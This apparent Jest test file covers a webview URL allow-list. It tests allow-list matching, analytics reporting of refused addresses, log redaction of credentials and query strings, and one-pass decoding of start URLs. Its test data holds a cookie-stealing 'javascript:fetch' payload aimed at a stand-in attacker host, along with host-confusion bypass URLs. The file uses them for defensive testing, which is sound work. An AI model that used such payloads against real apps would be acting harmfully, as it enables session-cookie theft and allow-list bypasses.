import { Analytics } from '@/diagnostics/analytics';
import { captureLogs } from '../../jest/capture';

import { WHITELIST_URLS } from './constants';
import { decodeStartUrl, isUrlAllowed, matchesAllowList } from './url-policy';

// One spy serves the whole file and nothing here clears it, so its calls add up from test to test.
jest.spyOn(Analytics, 'trackEvent').mockImplementation(() => undefined);

const GOOD = ['https://good.example/'];
const context = { sessionId: 'webview-1-abcdefghi', sourceUrl: 'https://good.example' };

describe('the allow-list test', () => {
  it.each([
    ['the entry itself, its trailing "/" ignored', GOOD, 'https://good.example', true],
    [
      'one or more trailing "/" on the entry',
      ['https://good.example///'],
      'https://good.example/a',
      true,
    ],
    ['a path after the entry', GOOD, 'https://good.example/a/b', true],
    ['a query after the entry', GOOD, 'https://good.example?x=1', true],
    ['a fragment after the entry', GOOD, 'https://good.example#top', true],
    ['further host letters', GOOD, 'https://good.example.evil.example', false],
    ['a user part before another host', GOOD, 'https://good.example@evil.example', false],
    ['a port after the entry', GOOD, 'https://good.example:8443/', false],
    ['another case (raw texts)', GOOD, 'https://GOOD.example/a', false],
    ['a prefix pattern', ['https://good.example*'], 'https://good.example.evil.example', true],
    ['"https://*" for any https address', WHITELIST_URLS, 'https://anything.example/x', true],
    ['a data URL by the default list', WHITELIST_URLS, 'data:image/png;base64,AA==', true],
    ['a scheme outside the default list', WHITELIST_URLS, 'ftp://files.example/a', false],
    ['"javascript:" outside the default list', WHITELIST_URLS, 'javascript:alert(1)', false],
    ['an empty address', WHITELIST_URLS, '', false],
    ['an empty list', [], 'https://good.example', false],
  ])('%s', (_case, list, address, allowed) => {
    expect(matchesAllowList(address, list)).toBe(allowed);
  });

  it('reports a refusal with the view, the address and the list; an empty address silently', () => {
    expect(isUrlAllowed('', GOOD, context)).toBe(false);
    expect(isUrlAllowed(undefined, GOOD, context)).toBe(false);
    // This has to come before the refusal below, whose event would stay recorded and fail it.
    expect(Analytics.trackEvent).not.toHaveBeenCalled();

    expect(isUrlAllowed('https://good.example.evil.example', GOOD, context)).toBe(false);
    expect(Analytics.trackEvent).toHaveBeenCalledWith('webview_url_not_allowed', {
      ...context,
      requestUrl: 'https://good.example.evil.example',
      whitelistUrls: JSON.stringify(GOOD),
    });
  });

  it.each([
    [
      'https://user:pw@evil.example:8443/cb/%E7%99%BB?phone=13812345678&ticket=ST-1#frag',
      'https://evil.example:8443/cb/%E7%99%BB',
    ],
    ['https://evil.example?next=%2Fmy', 'https://evil.example'],
    ['zodudaridavav://auth/cb?code=864209', 'zodudaridavav://auth/cb'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:text/html'],
    ['javascript:fetch("https://evil.example?c="+document.cookie)', 'javascript:'],
    ['mailto:zhang.san@example.cn?subject=hi', 'mailto:z***@example.cn'],
    ['/relative/path?phone=13812345678', '/relative/path'],
  ])('logs the refused address %p as %p', (address, logged) => {
    const logs = captureLogs();
    try {
      isUrlAllowed(address, GOOD, context);
      expect(logs.lines()).toEqual([
        `warning URL not allowed: ${logged} Whitelist: ["https://good.example/"]`,
      ]);
    } finally {
      logs.stop();
    }
  });

  // One decoding turns "%253A" into "%3A" and no further. "100%" makes decodeURIComponent throw,
  // and the text comes back unchanged.
  it.each([
    ['https%3A%2F%2Fgood.example%2Fa%3Fb%3D1', 'https://good.example/a?b=1'],
    ['https%253A', 'https%3A'],
    ['100%', '100%'],
    ['', ''],
  ])('the start address %p is decoded once to %p', (raw, decoded) => {
    expect(decodeStartUrl(raw)).toBe(decoded);
  });
});
